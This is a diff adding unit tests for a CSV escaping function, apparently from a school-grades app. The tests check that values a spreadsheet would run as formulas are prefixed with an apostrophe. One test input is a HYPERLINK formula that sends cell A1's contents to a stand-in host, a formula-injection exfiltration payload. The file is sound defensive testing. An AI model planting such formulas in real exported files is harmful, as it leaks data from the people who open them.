@@ -92,4 +92,32 @@ describe('escapeCsv', () => {
   ])('%j is written %j', (input, out) => {
     expect(escapeCsv(input)).toBe(out);
   });
+
+  // Each would run as a formula in a spreadsheet; the apostrophe keeps it text.
+  const formulas: Array<string | number> = [
+    '=HYPERLINK("http://x.invalid/?"&A1;"clic")',
+    '+1+1',
+    '-3',
+    -3,
+    '- nota',
+    '@SUM(A1)',
+    '=7',
+    '\t=1+1',
+    '\r=1+1',
+    '\t',
+    '  =1+1',
+    '\n-2',
+  ];
+
+  it.each(formulas)('%j reads back as text behind an apostrophe', (input) => {
+    const line = ['x', input].map(escapeCsv).join(';');
+    expect(parseCsv(line)).toEqual([['x', `'${input}`]]);
+  });
+
+  it.each(['—', '6-', '7+', '6/7', '5,33', '7½', 'A', '', "l'alunno", 'Nicolò', ' padded ', 6.5])(
+    '%j is not taken for a formula',
+    (input) => {
+      expect(parseCsv(escapeCsv(input))).toEqual([[String(input)]]);
+    },
+  );
 });
